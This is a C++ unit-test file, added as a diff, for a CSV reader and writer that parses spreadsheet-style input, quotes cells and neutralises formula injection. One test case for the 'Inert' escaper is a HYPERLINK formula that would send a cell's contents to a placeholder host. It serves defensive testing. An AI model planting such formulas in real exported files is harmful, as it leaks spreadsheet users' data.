@@ -1,0 +1,177 @@
+// Reading CSV as spreadsheets write it, and quoting a cell for writing.
+#include "exchange/csv.h"
+
+#include <gtest/gtest.h>
+
+#include "tests/support/case_name.h"
+
+namespace klas {
+namespace {
+
+using Rows = std::vector<std::vector<std::string>>;
+
+struct ReadCase {
+  std::string what;
+  std::string text;
+  Rows rows;
+  std::vector<int> numbers;  // the rows' numbers as a spreadsheet shows them
+};
+
+class ReadsCsv : public ::testing::TestWithParam<ReadCase> {};
+
+TEST_P(ReadsCsv, AsASpreadsheetWroteIt) {
+  auto read = ReadCsv(GetParam().text);
+  ASSERT_TRUE(read.ok()) << read.status().message();
+  Rows rows;
+  std::vector<int> numbers;
+  for (const CsvRow& row : read.value()) {
+    rows.push_back(row.cells);
+    numbers.push_back(row.number);
+  }
+  EXPECT_EQ(rows, GetParam().rows);
+  EXPECT_EQ(numbers, GetParam().numbers);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Forms, ReadsCsv,
+    ::testing::Values(
+        ReadCase{"crlf line ends", "a,b\r\nc,d\r\n", {{"a", "b"}, {"c", "d"}}, {1, 2}},
+        ReadCase{"lf line ends and no last one", "a,b\nc,d", {{"a", "b"}, {"c", "d"}}, {1, 2}},
+        ReadCase{"byte order mark before a quoted first cell",
+                 "\xEF\xBB\xBF\"Record\",x\r\n",
+                 {{"Record", "x"}},
+                 {1}},
+        ReadCase{"quoted comma quote and line breaks",
+                 "\"a, b\",\"say \"\"hi\"\"\",\"one\r\ntwo\nthree\"\r\nnext\r\n",
+                 {{"a, b", "say \"hi\"", "one\r\ntwo\nthree"}, {"next"}},
+                 {1, 2}},
+        ReadCase{"blank lines are rows of their own",
+                 "a\r\n\r\n\r\nb\r\n",
+                 {{"a"}, {}, {}, {"b"}},
+                 {1, 2, 3, 4}},
+        ReadCase{"blanks around unquoted cells are kept", " a , b \n", {{" a ", " b "}}, {1}},
+        ReadCase{"empty cells and a trailing comma", ",x,\n\"\"\n", {{"", "x", ""}, {""}}, {1, 2}},
+        ReadCase{"old mac line ends", "a\rb\r", {{"a"}, {"b"}}, {1, 2}}),
+    testing::CaseName<ReadCase>);
+
+struct BrokenCase {
+  std::string what;
+  std::string text;
+  std::string row;  // the row the message names
+};
+
+class RefusesCsv : public ::testing::TestWithParam<BrokenCase> {};
+
+TEST_P(RefusesCsv, NamingTheRow) {
+  auto read = ReadCsv(GetParam().text);
+  ASSERT_FALSE(read.ok());
+  EXPECT_TRUE(read.status().message().starts_with(GetParam().row + ":")) << read.status().message();
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Broken, RefusesCsv,
+    ::testing::Values(BrokenCase{"quote inside an unquoted cell", "a,b\r\nc,d\"e\r\n", "row 2"},
+                      BrokenCase{"text after the closing quote", "a\n\"b\"c\n", "row 2"},
+                      // The row that holds the open quote, counted before its line breaks.
+                      BrokenCase{"quoted cell never closed", "a\r\n\r\n\"b\r\nc\r\nd", "row 3"}),
+    testing::CaseName<BrokenCase>);
+
+TEST(CsvCell, QuotesOnlyWhatASpreadsheetWouldMisread) {
+  EXPECT_EQ(CsvCell("ANNA SMITH"), "ANNA SMITH");
+  EXPECT_EQ(CsvCell(""), "");
+  EXPECT_EQ(CsvCell("Fractions, halves"), "\"Fractions, halves\"");
+  EXPECT_EQ(CsvCell("say \"hi\""), "\"say \"\"hi\"\"\"");
+  EXPECT_EQ(CsvCell("  LEADING"), "\"  LEADING\"");
+  EXPECT_EQ(CsvCell("a\nb"), "\"a\nb\"");
+}
+
+TEST(CsvCell, WrittenCellsReadBackAsTheyWere) {
+  const std::vector<std::string> values{
+      "  two blanks first", "comma, inside", "\"quoted\"", "", "plain", "ends in a blank "};
+  std::string row;
+  for (const std::string& value : values) {
+    if (!row.empty()) {
+      row += ',';
+    }
+    row += CsvCell(value);
+  }
+  auto read = ReadCsv(row + kCsvLineEnd);
+  ASSERT_TRUE(read.ok()) << read.status().message();
+  ASSERT_EQ(read.value().size(), 1u);
+  EXPECT_EQ(read.value()[0].cells, values);
+}
+
+}  // namespace
+}  // namespace klas
+
+namespace klas {
+namespace {
+
+TEST(Inert, MarksWhatASpreadsheetWouldRunAndTakesExactlyThatMarkAway) {
+  const std::vector<std::pair<std::string, std::string>> cases{
+      {"=1+1", "'=1+1"},
+      {"+1", "'+1"},
+      {"-5", "'-5"},
+      {"@HOME", "'@HOME"},
+      {"\tTAB", "'\tTAB"},
+      {"\rCR", "'\rCR"},
+      {"=HYPERLINK(\"http://x.t/?\"&A2)", "'=HYPERLINK(\"http://x.t/?\"&A2)"},
+      // A ' before such a value gets one more, so that it comes back too.
+      {"'=X", "''=X"},
+      {"''-1", "'''-1"},
+      // Nothing else changes.
+      {"'T HOOFT", "'T HOOFT"},
+      {"'", "'"},
+      {"ANNA", "ANNA"},
+      {"", ""},
+      {"A-B", "A-B"},
+      {" =1", " =1"},
+  };
+  for (const auto& [value, cell] : cases) {
+    EXPECT_EQ(Inert(value), cell) << value;
+    EXPECT_EQ(WithoutInertMark(cell), value) << cell;
+  }
+}
+
+TEST(CsvReader, TakesItsPiecesAsTheyComeAndStopsAtACellTooLong) {
+  const std::string text = "\xEF\xBB\xBFStudent name,Class\r\n\"A,\r\nB\",4B\r\nC";
+  // Split at every place, the byte-order mark's and a CR LF's included.
+  for (std::size_t split = 0; split <= text.size(); ++split) {
+    std::vector<std::vector<std::string>> rows;
+    CsvReader reader([&](CsvRow& row) {
+      rows.push_back(row.cells);
+      return Status::Ok();
+    });
+    ASSERT_TRUE(reader.Feed(text.substr(0, split)).ok());
+    ASSERT_TRUE(reader.Feed(text.substr(split)).ok());
+    ASSERT_TRUE(reader.Finish().ok());
+    EXPECT_EQ(rows, (std::vector<std::vector<std::string>>{
+                        {"Student name", "Class"}, {"A,\r\nB", "4B"}, {"C"}}))
+        << "split at " << split;
+  }
+  CsvReader reader([](CsvRow&) { return Status::Ok(); });
+  const Status fed = reader.Feed("a\r\n" + std::string(CsvReader::kLongestCell + 2048, 'x'));
+  ASSERT_FALSE(fed.ok());
+  EXPECT_TRUE(reader.overflowed());
+  EXPECT_EQ(fed.message(), "row 2: a cell longer than 64 KiB, far more than any field holds");
+}
+
+TEST(CsvReader, KeepsTheFirstCellsOfAWideRowAndCountsTheRest) {
+  std::vector<CsvRow> rows;
+  CsvReader reader([&](CsvRow& row) {
+    rows.push_back(row);
+    return Status::Ok();
+  });
+  std::string wide(CsvReader::kMostCells + 9, ',');
+  wide.insert(CsvReader::kMostCells + 3, "x");
+  ASSERT_TRUE(reader.Feed(wide + "\r\n" + std::string(2 * CsvReader::kMostCells, ',')).ok());
+  ASSERT_TRUE(reader.Finish().ok());
+  ASSERT_EQ(rows.size(), 2u);
+  EXPECT_EQ(rows[0].cells.size(), CsvReader::kMostCells);
+  EXPECT_EQ(rows[0].cells_beyond, 10u);
+  EXPECT_EQ(rows[0].first_filled_beyond, CsvReader::kMostCells + 3);
+  EXPECT_EQ(rows[1].first_filled_beyond, SIZE_MAX);
+}
+
+}  // namespace
+}  // namespace klas
